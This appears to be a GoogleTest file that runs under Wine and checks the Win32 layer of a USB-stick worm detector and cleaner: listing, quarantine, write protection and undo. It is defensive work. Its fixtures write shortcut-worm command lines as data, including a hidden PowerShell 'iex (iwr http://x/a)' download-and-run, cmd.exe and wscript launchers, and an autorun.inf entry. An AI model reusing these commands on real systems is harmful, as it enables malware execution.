// The stick calls of the Win32 platform layer and the stick check through
// them, under Wine, and cleaning through the real calls. tests/wine/run.sh
// (case "stick") maps S:, T: and U: to empty folders as removable drives, W:
// to a file system of its own and V: to a read-only mount, and puts on S:
// from Linux what Windows' own calls cannot make: a symbolic link to a folder
// outside the stick. Between the runs of these tests it makes one folder of
// U: immutable.
#include <gtest/gtest.h>

#include <algorithm>
#include <map>
#include <stdexcept>
#include <string>
#include <vector>

#include "WineSupport.h"
#include "clean/Cleaner.h"
#include "immunize/DriveTable.h"
#include "fake/LinkBytes.h"
#include "inspect/StickCheck.h"
#include "platform/win32/Win32Platform.h"

namespace mirvatol {
namespace {

using namespace wine;

constexpr char kRoot[] = "S:\\";

std::wstring Long(const std::string& path) { return L"\\\\?\\" + Wide(path); }

// Makes path through the wide calls with "\\?\", as only they can make some
// names, with the given attributes.
void MakeFile(const std::string& path, const std::string& bytes, DWORD attributes = 0) {
    const HANDLE file = CreateFileW(Long(path).c_str(), GENERIC_WRITE, 0, nullptr, CREATE_ALWAYS,
                                    FILE_ATTRIBUTE_NORMAL, nullptr);
    ASSERT_NE(file, INVALID_HANDLE_VALUE) << path;
    DWORD written = 0;
    WriteFile(file, bytes.data(), static_cast<DWORD>(bytes.size()), &written, nullptr);
    CloseHandle(file);
    if (attributes) {
        ASSERT_TRUE(SetFileAttributesW(Long(path).c_str(), attributes)) << path;
    }
}

void MakeFolder(const std::string& path, DWORD attributes = 0) {
    ASSERT_TRUE(CreateDirectoryW(Long(path).c_str(), nullptr)) << path;
    if (attributes) {
        ASSERT_TRUE(SetFileAttributesW(Long(path).c_str(), attributes)) << path;
    }
}

// Every entry under a folder, with its attributes, size and write time,
// read through the wide calls: what a check must leave as it found it.
std::map<std::wstring, std::wstring> Tree(const std::wstring& folder) {
    std::map<std::wstring, std::wstring> tree;
    WIN32_FIND_DATAW found{};
    const HANDLE search = FindFirstFileW((folder + L"\\*").c_str(), &found);
    if (search == INVALID_HANDLE_VALUE) return tree;
    do {
        const std::wstring name = found.cFileName;
        if (name == L"." || name == L"..") continue;
        const std::wstring path = folder + L"\\" + name;
        tree[path] = std::to_wstring(found.dwFileAttributes) + L" " + std::to_wstring(found.nFileSizeLow) +
                     L" " + std::to_wstring(found.ftLastWriteTime.dwLowDateTime);
        if ((found.dwFileAttributes & FILE_ATTRIBUTE_DIRECTORY) &&
            !(found.dwFileAttributes & FILE_ATTRIBUTE_REPARSE_POINT)) {
            for (auto& entry : Tree(path)) tree.insert(entry);
        }
    } while (FindNextFileW(search, &found));
    FindClose(search);
    return tree;
}

const FolderEntry* Named(const FolderListing& listing, const std::string& name) {
    const auto found = std::find_if(listing.entries.begin(), listing.entries.end(),
                                    [&](const FolderEntry& entry) { return entry.name == name; });
    return found == listing.entries.end() ? nullptr : &*found;
}

TEST(StickCalls, NamesThatPlainPathsCannotReachAreListedAndRead) {
    Win32Platform platform;
    const std::string dir = "S:\\names";
    MakeFolder(dir);
    // A trailing dot and space, a no-break space, Chinese, and a character
    // outside the Basic Plane (a surrogate pair in UTF-16).
    const std::vector<std::string> names = {"notes. ", "\xC2\xA0", "学习资料.txt", "\xF0\x9F\x98\x80.txt"};
    for (const std::string& name : names) MakeFile(dir + "\\" + name, "bytes of " + name, FILE_ATTRIBUTE_HIDDEN);

    const FolderListing listing = platform.listStickFolder(dir, 100);
    EXPECT_EQ(listing.error, 0u);
    EXPECT_TRUE(listing.complete);
    EXPECT_EQ(listing.entries.size(), names.size());
    for (const std::string& name : names) {
        const FolderEntry* entry = Named(listing, name);
        ASSERT_NE(entry, nullptr) << name;
        EXPECT_EQ(entry->size, ("bytes of " + name).size()) << name;
        EXPECT_NE(entry->attributes & FILE_ATTRIBUTE_HIDDEN, 0u) << name;
        const std::string path = dir + "\\" + name;
        EXPECT_EQ(platform.stickAttributes(path), entry->attributes) << name;
        const FileRead read = platform.readStickFile(path, 1000);
        EXPECT_EQ(read.error, 0u) << name;
        EXPECT_EQ(read.bytes, "bytes of " + name) << name;
    }

    // The 8.3 name the file system keeps beside a long one comes with the
    // listing, as GetShortPathNameW gives it.
    MakeFolder("S:\\short");
    MakeFile("S:\\short\\payload.data", "MZ");
    wchar_t shortPath[MAX_PATH] = {};
    GetShortPathNameW(L"\\\\?\\S:\\short\\payload.data", shortPath, MAX_PATH);
    std::wstring shortName = shortPath;
    shortName = shortName.substr(shortName.find_last_of(L'\\') + 1);
    const FolderEntry* entry = Named(platform.listStickFolder("S:\\short", 10), "payload.data");
    ASSERT_NE(entry, nullptr);
    EXPECT_EQ(entry->shortName, shortName == L"payload.data" ? "" : Utf8(shortName));

    // A shortcut written on a Chinese Windows XP holds its LinkInfo path in
    // GBK; run.sh runs these tests under code page 936.
    ASSERT_EQ(GetACP(), 936u);
    EXPECT_EQ(platform.fromAnsiCodePage("E:\\\xD5\xD5\xC6\xAC\\x.exe"), "E:\\照片\\x.exe");
}

TEST(StickCalls, ReadsAndListsStayWithinTheirBounds) {
    Win32Platform platform;
    MakeFile("S:\\big.inf", std::string(3u << 20, 'j'));
    const FileRead read = platform.readStickFile("S:\\big.inf", 1000);
    EXPECT_EQ(read.error, 0u);
    EXPECT_EQ(read.size, 3u << 20);
    EXPECT_EQ(read.bytes, std::string(1000, 'j'));

    MakeFolder("S:\\many");
    for (int i = 0; i < 30; ++i) MakeFile("S:\\many\\" + std::to_string(i), "");
    const FolderListing cut = platform.listStickFolder("S:\\many", 10);
    EXPECT_EQ(cut.entries.size(), 10u);
    EXPECT_FALSE(cut.complete);
    EXPECT_TRUE(platform.listStickFolder("S:\\many", 30).complete);

    EXPECT_EQ(platform.listStickFolder("S:\\missing", 10).error, static_cast<std::uint32_t>(ERROR_PATH_NOT_FOUND));
    EXPECT_NE(platform.readStickFile("S:\\missing.inf", 10).error, 0u);
    EXPECT_EQ(platform.stickAttributes("S:\\missing.inf"), kInvalidFileAttributes);
}

TEST(StickCalls, PathsLongerThanMaxPathWork) {
    Win32Platform platform;
    std::string path = "S:\\deep";
    MakeFolder(path);
    while (path.size() < 300) {
        path += "\\" + std::string(40, 'd');
        MakeFolder(path);
    }
    MakeFile(path + "\\far.txt", "far");
    const FolderListing listing = platform.listStickFolder(path, 10);
    ASSERT_EQ(listing.entries.size(), 1u);
    EXPECT_EQ(platform.readStickFile(path + "\\far.txt", 10).bytes, "far");
}

// The Win32 platform, noting every path of a stick it is asked to list or
// look at.
class Asked : public Win32Platform {
public:
    std::vector<std::string> paths;
    FolderListing listStickFolder(const std::string& path, std::size_t limit) override {
        paths.push_back(path);
        return Win32Platform::listStickFolder(path, limit);
    }
    std::uint32_t stickAttributes(const std::string& path) override {
        paths.push_back(path);
        return Win32Platform::stickAttributes(path);
    }
    FileRead readStickFile(const std::string& path, std::size_t limit) override {
        paths.push_back(path);
        return Win32Platform::readStickFile(path, limit);
    }
};

// A folder link on a stick can lead anywhere, C: included. What Wine makes of
// a Linux symbolic link decides what this test can show: where it reports the
// link as a reparse point, the check must report it and never enter it.
TEST(StickCalls, ALinkIsNeverEntered) {
    Win32Platform platform;
    const DWORD attributes = platform.stickAttributes("S:\\outside");
    ASSERT_NE(attributes, kInvalidFileAttributes) << "run.sh puts the link S:\\outside there";
    if (!(attributes & FILE_ATTRIBUTE_REPARSE_POINT)) {
        GTEST_SKIP() << "this Wine shows a Linux symbolic link as a plain folder, not as a reparse "
                        "point; the check's handling of links is covered against the fake";
    }
    // A shortcut whose command line names a file behind the link: the path
    // is walked part by part and stops at the link, so nothing behind it is
    // listed or asked for (on Vista and later a link to \\\\host\\share would
    // hand the user's credentials to the host).
    MakeFile("S:\\via.lnk", testing::ShortcutBytes({"C:\\WINDOWS\\system32\\wscript.exe",
                                                     "//e:vbscript outside\\evil.exe", "", ""}));
    Asked asked;
    const StickReport report = CheckStick(asked, kRoot);
    bool reported = false;
    for (const Finding& finding : report.findings) {
        EXPECT_EQ(finding.path.find("S:\\outside\\"), std::string::npos) << finding.path;
        reported = reported || (finding.path == "S:\\outside" && finding.kind == FindingKind::ReparsePoint);
    }
    EXPECT_TRUE(reported);
    for (const std::string& path : asked.paths) {
        EXPECT_NE(path.rfind("S:\\outside\\", 0), 0u) << "asked behind the link: " << path;
    }
}

// A worm's stick through the real calls: the findings, and nothing changed.
TEST(StickCheckOnWine, FindsTheWormAndChangesNothing) {
    using testing::LinkSpec;
    using testing::ShortcutBytes;
    Win32Platform platform;
    const DWORD hs = FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM;
    const std::string nbsp = "T:\\\xC2\xA0";
    MakeFolder("T:\\Photos", hs);
    MakeFile("T:\\Photos\\a.jpg", "jpeg");
    MakeFile("T:\\Photos.lnk",
             ShortcutBytes({"C:\\WINDOWS\\system32\\cmd.exe", "/c start iTunesHelper.vbe&start Photos&exit", "", ""}));
    MakeFile("T:\\iTunesHelper.vbe", "script", hs);
    MakeFolder(nbsp, hs);
    MakeFile(nbsp + "\\notes.txt", "mine");
    MakeFile("T:\\desktop.ini", "[.ShellClassInfo]", hs);
    MakeFile("T:\\私人.txt", "mine", FILE_ATTRIBUTE_HIDDEN);
    MakeFile("T:\\autorun.inf", "[autorun]\r\nopen=RECYCLER\\S-1-5-21-7-500\\x.exe\r\n", hs);
    MakeFolder("T:\\RECYCLER", hs);
    MakeFolder("T:\\RECYCLER\\S-1-5-21-7-500", hs);
    MakeFile("T:\\RECYCLER\\S-1-5-21-7-500\\x.exe", "MZ", hs);
    // A visible payload in a hidden and system folder, started by cmd with
    // its switch glued on; a hidden payload named by its 8.3 name where the
    // file system keeps one; a picture's name on a PowerShell shortcut.
    MakeFolder("T:\\_", hs);
    MakeFile("T:\\_\\x.exe", "MZ");
    MakeFile("T:\\glued.lnk", ShortcutBytes({"C:\\WINDOWS\\system32\\cmd.exe", "/c_\\x.exe", "", ""}));
    MakeFile("T:\\payload.data", "MZ", hs);
    wchar_t shortPath[MAX_PATH] = {};
    GetShortPathNameW(L"\\\\?\\T:\\payload.data", shortPath, MAX_PATH);
    const std::wstring shortName = std::wstring(shortPath).substr(std::wstring(shortPath).find_last_of(L'\\') + 1);
    MakeFile("T:\\short.lnk", ShortcutBytes({"C:\\WINDOWS\\system32\\wscript.exe",
                                              "//e:vbscript " + Utf8(shortName), "", ""}));
    MakeFile("T:\\假期.jpg.lnk",
             ShortcutBytes({"C:\\WINDOWS\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
                            "-w hidden -c \"iex (iwr http://x/a)\"", "", ""}));

    const auto before = Tree(L"\\\\?\\T:");
    StickReport report;
    platform.runWhilePainting([&] { report = CheckStick(platform, "T:\\"); });
    EXPECT_EQ(Tree(L"\\\\?\\T:"), before) << "the check changed the stick";

    EXPECT_EQ(report.error, 0u);
    std::map<std::string, FindingKind> found;
    for (const Finding& finding : report.findings) found[finding.path] = finding.kind;
    const std::map<std::string, FindingKind> expected = {
        {"T:\\autorun.inf", FindingKind::AutorunCommand},
        {"T:\\RECYCLER\\S-1-5-21-7-500\\x.exe", FindingKind::AutorunProgram},
        {"T:\\Photos.lnk", FindingKind::ShortcutWorm},
        {"T:\\iTunesHelper.vbe", FindingKind::ShortcutPayload},
        {"T:\\Photos", FindingKind::HiddenByWorm},
        {nbsp, FindingKind::InvisibleFolder},
        {"T:\\glued.lnk", FindingKind::ShortcutWorm},
        {"T:\\_\\x.exe", FindingKind::ShortcutPayload},
        {"T:\\_", FindingKind::HiddenByWorm},
        {"T:\\short.lnk", FindingKind::ShortcutWorm},
        {"T:\\payload.data", FindingKind::ShortcutPayload},
        {"T:\\假期.jpg.lnk", FindingKind::ShortcutWorm},
    };
    EXPECT_EQ(found, expected);
    EXPECT_EQ(SummaryOf(report), "在 T:\\ 上发现 12 个问题。");
}

TEST(StickCalls, WorkOnItsOwnThreadAndItsErrorComesBack) {
    Win32Platform platform;
    DWORD worker = 0;
    platform.runWhilePainting([&] { worker = GetCurrentThreadId(); });
    EXPECT_NE(worker, 0u);
    EXPECT_NE(worker, GetCurrentThreadId());
    EXPECT_THROW(platform.runWhilePainting([] { throw std::runtime_error("stick gone"); }), std::runtime_error);
}

TEST(StickWrites, MovesAreRenamesThatNeverReplace) {
    Win32Platform platform;
    MakeFolder("S:\\writes");
    MakeFile("S:\\writes\\notes. ", "dot and space", FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM);
    MakeFile("S:\\writes\\taken", "taken");
    EXPECT_EQ(platform.createStickFolder("S:\\writes\\q"), 0u);
    EXPECT_EQ(platform.createStickFolder("S:\\writes\\q"), static_cast<std::uint32_t>(ERROR_ALREADY_EXISTS));

    EXPECT_EQ(platform.moveStickEntry("S:\\writes\\notes. ", "S:\\writes\\q\\notes. .隔离"), 0u);
    EXPECT_EQ(platform.readStickFile("S:\\writes\\q\\notes. .隔离", 100).bytes, "dot and space");
    EXPECT_EQ(platform.setStickAttributes("S:\\writes\\q\\notes. .隔离", kFileAttributeNormal), 0u);
    EXPECT_EQ(platform.stickAttributes("S:\\writes\\q\\notes. .隔离") & (kFileAttributeHidden | kFileAttributeSystem), 0u);
    EXPECT_EQ(platform.moveStickEntry("S:\\writes\\q\\notes. .隔离", "S:\\writes\\notes. "), 0u);
    EXPECT_EQ(platform.readStickFile("S:\\writes\\notes. ", 100).bytes, "dot and space");

    EXPECT_EQ(platform.moveStickEntry("S:\\writes\\notes. ", "S:\\writes\\taken"),
              static_cast<std::uint32_t>(ERROR_ALREADY_EXISTS));
    EXPECT_EQ(platform.readStickFile("S:\\writes\\taken", 100).bytes, "taken");
    // Another volume (W: is a file system of its own): a move would be a
    // copy, which is never made.
    EXPECT_NE(platform.moveStickEntry("S:\\writes\\notes. ", "W:\\notes. "), 0u);
    EXPECT_EQ(platform.stickAttributes("W:\\notes. "), kInvalidFileAttributes);
    EXPECT_EQ(platform.readStickFile("S:\\writes\\notes. ", 100).bytes, "dot and space");

    EXPECT_EQ(platform.appendStickFile("S:\\writes\\q\\list.txt", "one\r\n"), 0u);
    EXPECT_EQ(platform.appendStickFile("S:\\writes\\q\\list.txt", "two\r\n"), 0u);
    EXPECT_EQ(platform.readStickFile("S:\\writes\\q\\list.txt", 100).bytes, "one\r\ntwo\r\n");
}

// V: is a read-only mount, as a stick with its write-protect switch on.
// Windows says so twice for such a stick: FILE_READ_ONLY_VOLUME, and error 19
// on the first write; the refusal those lead to is tested against the fake.
// Wine says neither: it answers a write on a read-only mount with
// ERROR_ACCESS_DENIED. What holds on both: nothing on the stick changes, and
// the message says why.
TEST(StickWrites, AWriteProtectedStickIsRefusedBeforeAnythingChanges) {
    Win32Platform platform;
    const VolumeState volume = platform.stickVolume("V:\\");
    EXPECT_EQ(volume.error, 0u);
    const std::uint32_t write = platform.createStickFolder("V:\\probe");
    EXPECT_TRUE(volume.readOnly || write == kErrorWriteProtect || write == ERROR_ACCESS_DENIED)
        << "read-only flag " << volume.readOnly << ", first write gives " << write;

    const auto before = Tree(L"\\\\?\\V:");
    const StickReport report = CheckStick(platform, "V:\\");
    ASSERT_FALSE(report.findings.empty()) << "run.sh puts a worm on V:";
    DriveRootTable roots;
    const std::string message = Cleaner(platform, roots, "C:\\windows").Clean(report, DefaultChoice(report));
    const bool said = message.find("写保护") != std::string::npos ||
                      message.find("系统错误 " + std::to_string(ERROR_ACCESS_DENIED)) != std::string::npos;
    EXPECT_TRUE(said) << message;
    EXPECT_NE(message.find("没有"), std::string::npos) << message;
    EXPECT_EQ(Tree(L"\\\\?\\V:"), before);
}

const DWORD kHs = FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM;
const std::string kWormNbsp = "U:\\\xC2\xA0";

// The worm's stick on U:, made before run.sh locks U:\RECYCLER\S-1-5-21-7-500.
TEST(CleaningFixture, MakeTheWormsStick) {
    using testing::ShortcutBytes;
    MakeFolder("U:\\Photos", kHs);
    MakeFile("U:\\Photos\\a.jpg", "jpeg");
    MakeFile("U:\\report.docx", "doc", kHs);
    MakeFile("U:\\notes. ", "dot and space", kHs);
    MakeFile("U:\\Photos.lnk",
             ShortcutBytes({"C:\\WINDOWS\\system32\\cmd.exe", "/c start iTunesHelper.vbe&start Photos&exit", "", ""}));
    MakeFile("U:\\iTunesHelper.vbe", "worm", kHs);
    MakeFolder(kWormNbsp, kHs);
    MakeFile(kWormNbsp + "\\mine.txt", "mine");
    MakeFile("U:\\autorun.inf", "[autorun]\r\nopen=RECYCLER\\S-1-5-21-7-500\\x.exe\r\n", kHs);
    MakeFolder("U:\\RECYCLER", kHs);
    MakeFolder("U:\\RECYCLER\\S-1-5-21-7-500", kHs);
    MakeFile("U:\\RECYCLER\\S-1-5-21-7-500\\x.exe", "MZ", kHs);
    MakeFile("U:\\私人.txt", "mine", FILE_ATTRIBUTE_HIDDEN);
}

// Cleans U: and undoes it through the real calls. The worm's program sits in
// a folder nothing can be taken out of: it is named, and the rest is done.
TEST(CleaningOnWine, CleansWhatItCanNamesTheRestAndUndoes) {
    Win32Platform platform;
    const DriveRootTable roots;  // the guard of one chosen drive needs none
    const auto before = Tree(L"\\\\?\\U:");
    const StickReport report = CheckStick(platform, "U:\\");
    Cleaner cleaner(platform, roots, "C:\\windows");
    const std::string message = cleaner.Clean(report, DefaultChoice(report));
    EXPECT_NE(message.find("U:\\RECYCLER\\S-1-5-21-7-500\\x.exe（系统错误 "), std::string::npos) << message;
    EXPECT_NE(message.find("移入隔离区 3 项"), std::string::npos) << message;

    // Each moved file's bytes are in quarantine and nowhere else.
    std::map<std::string, std::string> quarantined;
    const std::string qroot = "U:\\病毒隔离区";
    const FolderListing stamps = platform.listStickFolder(qroot, 10);
    ASSERT_EQ(stamps.entries.size(), 1u);
    const std::string folder = qroot + "\\" + stamps.entries[0].name;
    for (const FolderEntry& entry : platform.listStickFolder(folder, 100).entries) {
        quarantined[entry.name] = platform.readStickFile(folder + "\\" + entry.name, 1000).bytes;
        EXPECT_EQ(entry.attributes & kHs, 0u) << entry.name;
    }
    EXPECT_EQ(quarantined.at("iTunesHelper.vbe.隔离"), "worm");
    EXPECT_EQ(quarantined.at("autorun.inf.隔离").substr(0, 9), "[autorun]");
    EXPECT_TRUE(quarantined.count("Photos.lnk.隔离"));
    EXPECT_TRUE(quarantined.count(kRestoreListName));
    for (const char* gone : {"U:\\iTunesHelper.vbe", "U:\\Photos.lnk"}) {
        EXPECT_EQ(platform.stickAttributes(gone), kInvalidFileAttributes) << gone;
    }
    // Given back, and the user's own untouched.
    EXPECT_EQ(platform.stickAttributes("U:\\Photos") & kHs, 0u);
    EXPECT_EQ(platform.stickAttributes("U:\\notes. ") & kHs, 0u);
    EXPECT_EQ(platform.readStickFile("U:\\恢复的文件\\mine.txt", 10).bytes, "mine");
    EXPECT_EQ(platform.stickAttributes("U:\\私人.txt") & kHs, static_cast<DWORD>(FILE_ATTRIBUTE_HIDDEN));
    EXPECT_TRUE(IsGuarded("U:\\"));

    const std::string undo = cleaner.Undo("U:\\");
    EXPECT_NE(undo.find("U:\\autorun.inf（在 "), std::string::npos) << undo;
    auto after = Tree(L"\\\\?\\U:");
    std::erase_if(after, [](const auto& entry) {
        return entry.first.rfind(L"\\\\?\\U:\\病毒隔离区", 0) == 0 || entry.first.rfind(L"\\\\?\\U:\\autorun.inf", 0) == 0;
    });
    auto expected = before;
    expected.erase(L"\\\\?\\U:\\autorun.inf");
    // Write times of folders whose entries came and went are the system's.
    for (auto* tree : {&after, &expected}) {
        for (auto& [path, facts] : *tree) {
            if (path == L"\\\\?\\U:" + Wide(kWormNbsp.substr(2)) || path == L"\\\\?\\U:\\Photos") {
                facts = facts.substr(0, facts.rfind(L' '));
            }
        }
    }
    EXPECT_EQ(after, expected);
    // The worm's autorun.inf did not come back, so the cleaning stays open:
    // the next undo tries it again and changes nothing else.
    const auto once = Tree(L"\\\\?\\U:");
    bool complete = true;
    const std::string again = cleaner.Undo("U:\\", &complete);
    EXPECT_FALSE(complete);
    EXPECT_NE(again.find("放回原处 0 项"), std::string::npos) << again;
    EXPECT_EQ(Tree(L"\\\\?\\U:"), once);
}

}  // namespace
}  // namespace mirvatol
